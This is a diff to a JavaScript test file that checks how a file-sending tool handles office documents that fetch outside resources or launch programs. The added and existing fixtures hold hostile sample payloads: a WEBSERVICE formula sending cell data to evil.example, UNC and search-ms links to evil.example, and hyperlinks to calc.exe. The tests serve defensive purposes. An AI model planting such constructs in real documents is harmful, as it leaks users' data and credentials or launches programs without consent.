@@ -436,6 +436,8 @@ test('an office document that fetches something, or leads to a private code, is 
     ['Gap.zip', Buffer.concat([Buffer.alloc(9), zip({ 'Tea.txt': 'Tea' })])],
     ['Run.docx', letter('https://tea.example/leaf.dotm', 'attachedTemplate')],
     ['Leaf.docx', letter('https://tea.example/leaf.png', 'image')],
+    ['Search.docx', letter('search-ms:crumb=location:%5C%5Cevil.example')],
+    ['Calc.odt', zip({ 'content.xml': '<text:a xlink:type="simple" xlink:href="calc.exe">Tea</text:a>' })],
     ['Leaf.odt', zip({ 'content.xml': '<draw:image xlink:href="https://tea.example/leaf.png"/>' })],
     // With something behind it that is no text
     ['songs', Buffer.from('#EXTM3U\n\\\\evil.example\\445566\\a.mp3\n\0')],
@@ -444,6 +446,7 @@ test('an office document that fetches something, or leads to a private code, is 
       'Field.docx',
       zip({ 'word/a.xml': '<w:instrText>INCL</w:instrText><w:instrText>UDEPICTURE</w:instrText>' }),
     ],
+    ['Calc.xlsx', zip({ 'xl/one.xml': '<f>HYPERLINK("calc.exe")</f>' })],
     ['spy.xlsx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
   const { tool } = testTool({
@@ -479,6 +482,8 @@ test('an office document that fetches something, or leads to a private code, is 
     'Run.docx',
     'Field.docx',
     'Leaf.docx',
+    'Search.docx',
+    'Calc.odt',
     'Leaf.odt',
   ];
   for (const name of closed) expect(await use('send_file', { name, path: name })).toContain('through');
@@ -487,7 +492,8 @@ test('an office document that fetches something, or leads to a private code, is 
     expect(await use('send_file', { name, path: 'songs' })).toContain("can't make");
   expect(await use('send_file', { name: 'Trip.gpx', path: 'walk' })).toContain('Leave it out');
   expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
-  expect(await use('send_file', { name: 'spy.xlsx', path: 'spy.xlsx' })).toContain('Write each address out');
+  for (const name of ['spy.xlsx', 'Calc.xlsx'])
+    expect(await use('send_file', { name, path: name })).toContain('Write each address out');
 });
 
 test('a file of the workspace arrives byte for byte, and nothing from outside it', async () => {
